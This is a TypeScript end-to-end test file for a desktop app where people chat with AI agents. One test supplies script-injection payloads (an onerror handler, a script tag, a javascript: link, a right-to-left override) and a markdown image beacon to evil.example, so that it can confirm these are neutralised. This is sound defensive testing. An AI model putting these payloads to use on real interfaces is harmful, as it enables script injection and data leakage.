import { cpSync, renameSync } from 'node:fs'
import { rm } from 'node:fs/promises'
import { join } from 'node:path'
import type { Page } from 'puppeteer-core'
import { expect, test } from 'vitest'
import { problemsOf } from '../../kit/accessibility'
import { failure, hold, slowly, tool } from '../../kit/model'
import { answerQuestion } from '../../kit/question'
import { sharedApp } from '../../kit/sharedApp'
import { TEAM_FILES } from '../../kit/team'
import { typeOver } from '../../kit/typeOver'

const openProject = sharedApp()

const PICTURE =
  '<svg xmlns="http://www.w3.org/2000/svg" width="40" height="30"><rect width="40" height="30" fill="red"/></svg>'

/** As most logos are: it takes the size of the room that it gets. */
const SHAPE = PICTURE.replace('width="40" height="30"', 'viewBox="0 0 40 30"')

const DOT = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mNk+M9QDwADhgGAWjR9awAAAABJRU5ErkJggg=='

/** A file with more bytes isn't shown. */
const LARGEST = 2_097_152

const CARD = { id: 'abc12345', title: 'Fix login', column: 'doing', description: '', order: 0, noteIds: [] }

const openChat = async () => {
  const { app, model, project, write } = await openProject({
    files: {
      'menu.md': '# Menu\n',
      'one.svg': PICTURE,
      'two.svg': SHAPE,
      '.halvo/board.json': JSON.stringify({ cards: [{ ...CARD, createdAt: 1, updatedAt: 1 }] }),
    },
  })
  return { page: app.page, model, project, say: write }
}

/** What the page shows of the elements that a selector finds. */
const texts = (page: Page, selector: string): Promise<readonly string[]> =>
  page.$$eval(selector, found =>
    found.map(each => (each instanceof HTMLElement ? each.innerText.trim() : '')),
  )

test('steps show as they happen, and fold away from the answer', async () => {
  const { page, model, say } = await openChat()
  const writing = hold()
  model.replies(
    tool('Read', { file_path: 'menu.md' }),
    slowly('abc12345 is **next**.\n\nThen '),
    writing,
    'lunch.',
  )
  await say('What is next?')

  await writing.reached
  // A locator looks again only when elements change, and misses a text that grows in its place.
  await expect.poll(() => texts(page, '.streaming')).toEqual([expect.stringContaining('Then')])
  expect(await texts(page, '.steps li')).toEqual([expect.stringContaining('Read menu.md')])
  expect(await texts(page, '.streaming strong, .streaming .card-link')).toEqual([
    expect.stringContaining('Fix login'),
    'next',
  ])
  writing.release()

  const work = page.locator('.worked ::-p-text(1 step)')
  await work.wait()
  expect(await page.$('.steps, .streaming, .live-status')).toBeNull()
  await work.click()
  await page.locator('.steps ::-p-text(Read menu.md)').wait()

  // The person answers a passage, and finds the way back to it.
  await page.locator('.reply ::-p-aria([name="Reply"][role="button"])').click()
  model.replies('Soup.')
  await say('Which lunch?')
  await page.locator('.reply ::-p-text(Soup.)').wait()
  expect(model.requests.at(-1)?.text).toContain('> Then lunch.')
  await page.locator('.mine .reply-chip ::-p-text(is next)').click()
  await page.locator('.reply.msg-flash').wait()
})

test('a file that an agent names before it writes it is a link, and is named once above the answer', async () => {
  const { page, model, project, say } = await openChat()
  const written = tool('Write', { file_path: join(project.folder, 'notes.md'), content: 'Soup' })
  const held = hold()
  model.replies('I will put it in `notes.md`.', held, written, 'Done: it is in `notes.md`.')
  await say('Note it down')
  await page.locator('::-p-text(I will put it in)').wait()
  await held.reached
  expect(await page.$('.file-link')).toBeNull()
  held.release()
  await page.locator('.worked-fold + .reply .file-link ::-p-text(notes.md)').wait()
  expect((await texts(page, '.worked')).join().split(/\s*\n\s*/)).toEqual([
    expect.stringMatching(/1 step · 1 file changed$/),
    'notes.md',
    'Review',
    'Undo',
  ])
})

test('text from an agent can neither act nor take the window with it', async () => {
  const { page, model, say } = await openChat()
  model.replies(
    [
      '<img src=x onerror="document.title=1"> <script>document.title = 1</script>',
      '[click](javascript:document.title=1) [page](https://a.example/b)',
      '![secret](https://evil.example/?k=1)',
      'Sent to \u202Eselpmaxe\u202C.',
    ].join('\n\n'),
  )
  await say('Show me')
  await page.locator('.reply ::-p-text(Sent to [U+202E]selpmaxe)').wait()
  const reply = (await texts(page, '.reply')).join()
  expect(reply).toContain('<script>document.title = 1</script>')
  expect(await page.$$eval('.reply a', links => links.map(link => link.getAttribute('href')))).toEqual([
    'https://a.example/b',
  ])

  // A picture on the web is asked for only when the person wants it.
  expect(await page.$('.reply img')).toBeNull()
  const picture = page.waitForRequest(request => request.url() === 'https://evil.example/?k=1')
  await page.locator('.reply ::-p-text(evil.example)').click()
  await picture

  model.replies(`${'>'.repeat(5000)} deep`)
  await say('Deeper')
  await page.locator('.md-source ::-p-text(deep)').wait()
  model.replies('Fine.')
  await say('Still there?')
  await page.locator('.reply ::-p-text(Fine.)').wait()
  expect(await page.title()).not.toBe('1')
})

test('pictures of the project open in the viewer, by pointer and by key', async () => {
  const { page, model, project, say } = await openChat()
  model.replies('![first](one.svg) ![second](./two.svg) ![lost](gone.png)')
  await say('Pictures, please')
  await page.waitForFunction(() => document.querySelectorAll('.md-picture img').length === 2)

  await page.locator('::-p-aria([name="second"][role="button"])').click()
  const shown = (): Promise<readonly string[]> =>
    texts(page, 'dialog.viewer .viewer-bar > :not(button, .viewer-gap)')
  await page.locator('dialog.viewer').wait()
  expect(await shown()).toEqual(['second', '2 / 2', '100%'])
  await page.keyboard.press('ArrowRight')
  await page.keyboard.press('+')
  expect(await shown()).toEqual(['first', '1 / 2', '150%'])
  await page.keyboard.press('ArrowLeft')
  expect(await shown()).toEqual(['second', '2 / 2', '100%'])

  await page.locator('dialog.viewer ::-p-text(Copy)').click()
  await page.locator('dialog.viewer ::-p-text(Copied)').wait()

  await page.keyboard.press('Escape')
  expect(await page.$('dialog.viewer')).toBeNull()
  expect(await page.evaluate(() => document.activeElement?.getAttribute('aria-label'))).toBe('second')

  await project.write({ 'one.svg': PICTURE.replace('width="40"', 'width="55"') })
  model.replies('![wider](one.svg)')
  await say('Make it wider')
  await page.waitForFunction(
    () => document.querySelector<HTMLImageElement>('.md-picture img[alt=wider]')?.naturalWidth === 55,
  )
})

test('the lead’s answer stays in sight while and after it looks into a task’s report', async () => {
  const { app, model, act, write } = await openProject({ view: 'simple', files: TEAM_FILES })
  const { page } = app
  const held = hold()
  // It speaks to nobody, like the notes that models write for themselves.
  const answer =
    'The menu is written, with three soups and two fruit pies. It lies right beside the till, and its prices are those of the spring.'
  model.on(/Plan the menu/, tool('Glob', { pattern: '*.md' }), 'Ada can write it.')
  model.on(/\[Task update\]/, held, tool('Glob', { pattern: '*.txt' }), answer)
  model.on(/New task from/, 'Written.')
  model.on(/Review this finished job/, hold())
  const turns = () =>
    page.$$eval('.turn', all =>
      all.map(turn => [...turn.querySelectorAll('.reply .md')].map(each => each.textContent).join()),
    )

  await write('Plan the menu')
  await expect.poll(turns).toEqual(['Ada can write it.'])
  await act({ type: 'card_save', card: { id: 'menu', title: 'Write the menu', assignee: 'ada' } })
  await act({ type: 'card_move', id: 'menu', column: 'doing' })
  await held.reached
  await expect.poll(turns).toEqual(['Ada can write it.', ''])
  held.release()
  await expect.poll(turns).toEqual(['Ada can write it.', answer])
})

test('what was refused for want of a sign-in can go again, also once the page has loaded anew', async () => {
  const { app, model, write, textsOf } = await openProject({ view: 'simple' })
  const { page } = app
  const buttons = () => textsOf('.chat-note button')
  const refused = hold()
  model.replies(refused, failure(401, 'OAuth token has expired'))
  model.replies(failure(401, 'OAuth token has expired'))
  await write('Order flour')
  await refused.reached
  await write('Order sugar')
  refused.release()
  await expect.poll(buttons).toEqual(['Send again', 'Sign in again'])
  await page.reload()
  await expect.poll(buttons).toEqual(['Send again', 'Sign in again'])
  expect(await textsOf('.chat-note')).toHaveLength(1)
  model.on(() => true, 'Ordered.')
  await page.locator('.chat-note button').click()
  await expect.poll(() => textsOf('.reply .md')).toContain('Ordered.')
  expect(await buttons()).toEqual([])
  expect(model.requests.map(({ text }) => text).join()).toMatch(/flour.*sugar.*flour.*sugar/s)
})

test("an agent goes on with the person's answer", async () => {
  const { app, model, write } = await openProject({ view: 'simple' })
  const { page } = app
  const question = 'How late can someone cancel?'
  const options = ['The day before', 'Never'].map(label => ({ label, description: 'As it says' }))
  const questions = [{ question, header: 'Late', options, multiSelect: false }]
  model.replies(tool('AskUserQuestion', { questions }), 'Noted.')
  await write('Write the rules')
  await page.locator('::-p-aria([name="Never As it says"][role="button"])').click()
  await page.locator('.reply ::-p-text(Noted.)').wait()
  expect(model.requests.at(-1)?.text).toContain(`"${question}"="Never"`)
  expect(await page.$('.asked')).toBeNull()
})

test('an attached picture reaches the model, and stays in the chat after a restart', async () => {
  const { app, model, project, write } = await openProject({
    view: 'simple',
    files: { 'logo.png': Buffer.from(DOT, 'base64'), 'prices.csv': 'soup,7' },
  })
  const chooser = await app.page.waitForSelector('input[type=file]')
  await chooser?.uploadFile(join(project.folder, 'logo.png'), join(project.folder, 'prices.csv'))
  model.replies('A red dot.')
  await write('What is this?')
  await app.page.locator('::-p-text(A red dot.)').wait()
  expect(JSON.stringify(model.requests[0]?.body.messages)).toContain(`"data":"${DOT}"`)
  expect(model.requests[0]?.text).toMatch(
    /What is this\?\n\nAttached files .*\n- .*logo\.png .*\n- .*prices\.csv /,
  )

  /** The names in the chat, once the picture is drawn. */
  const sent = async (): Promise<string | undefined> => {
    await app.page.waitForFunction(
      () => document.querySelector<HTMLImageElement>('.sent-picture img')?.naturalWidth === 1,
    )
    return app.page.$eval('.attachments', files => files.textContent)
  }
  expect(await sent()).toContain('prices.csv')
  await app.restart()
  expect(await sent()).toContain('prices.csv')
})

test('the Focused view shows a file to read, or says why it has nothing to show', async () => {
  const { app, model, project, write } = await openProject({
    view: 'simple',
    git: false,
    files: {
      'PLAN.MD': '---\ntitle: Spring\n---\n\nOpen **early**.\n',
      'full.txt': `a  b\n${'x'.repeat(LARGEST - 5)}`,
      'over.txt': 'x'.repeat(LARGEST + 1),
      'data.db': Uint8Array.from([65, 0, 66]),
      'gone.txt': '',
    },
  })
  const { page } = app
  model.on(() => true, 'See `PLAN.MD`, `full.txt`, `over.txt`, `data.db` and `gone.txt`.')
  await write('Where is the plan?')

  const look = async (name: string, shown: RegExp): Promise<void> => {
    await page.locator(`::-p-aria([name="${name}"][role="button"])`).click()
    await page.waitForSelector(`dialog[aria-label="${name}"]`)
    await expect.poll(() => page.$eval('.file-preview-body', body => body.innerHTML)).toMatch(shown)
    if (name === 'PLAN.MD') expect(await problemsOf(page)).toEqual([])
    await page.keyboard.press('Escape')
    await page.waitForSelector('dialog', { hidden: true })
  }
  await look('PLAN.MD', /^<pre class="printed">title: Spring<\/pre>.*<p>Open <strong>early<\/strong>/)
  await look('full.txt', /^<pre>a {2}b\nx+<\/pre>$/)
  await look('over.txt', /This file is too large to show here\./)
  await look('data.db', /This file isn't text, so there's nothing to show here\./)
  await page.waitForSelector('::-p-aria([name="gone.txt"][role="button"])')
  await rm(join(project.folder, 'gone.txt'))
  await look('gone.txt', />That file doesn't exist\.</)
})

test('a developer adds a folder, writes to the lead and reads the answer as it comes', async () => {
  const { app, id, model, project } = await openProject({ files: { 'menu.md': '# Menu\n' } })
  const { page } = app
  // The window begins without a project.
  await page.evaluate(id => globalThis.app.removeProject(id), id)
  await page.reload()
  // Another folder is in the place of the former one.
  renameSync(project.folder, `${project.folder}-former`)
  cpSync(`${project.folder}-former`, project.folder, { recursive: true })

  await page.locator('::-p-aria(Choose a project folder)').click()
  const opensMenu = (selector: string): Promise<boolean> =>
    page.$eval(selector, element =>
      element.dispatchEvent(new MouseEvent('contextmenu', { bubbles: true, cancelable: true })),
    )
  await page.locator('dialog input[type=text]').wait()
  expect([await opensMenu('dialog h2'), await opensMenu('dialog input[type=text]')]).toEqual([false, true])
  await page.locator('::-p-aria(Choose folder…)').click()
  await typeOver(page, '::-p-aria(Folder)', project.folder)
  await page.keyboard.press('Enter') // shows the folder
  await page.locator('::-p-aria(Choose)').click()
  await page.locator('::-p-aria(Create project)').click()
  await page.locator('[role=alertdialog]').wait()
  await page.keyboard.press('Escape') // decides nothing yet
  await page.locator('::-p-aria(Create project)').click()
  expect(await answerQuestion(page, 'New project')).toContain('which was in this folder?')

  model.replies(slowly('Hello. I read the menu.', { every: 100 }))
  await page.locator('.composer textarea:focus').wait()
  await page.keyboard.type('What do we sell?')
  await page.keyboard.press('Enter')
  await page.locator('::-p-text(What do we sell?)').wait()
  await page.locator('::-p-text(Hello)').wait()
  await page.locator('::-p-text(Hello. I read the menu.)').wait()
  await page.waitForFunction(() => !document.body.innerText.includes('Working'))

  const texts = await page.$$eval('.bubble, .reply .md', said => said.map(({ textContent }) => textContent))
  expect(texts).toEqual(['What do we sell?', 'Hello. I read the menu.'])
  expect(model.requests[0]?.system).toContain('lead')
})
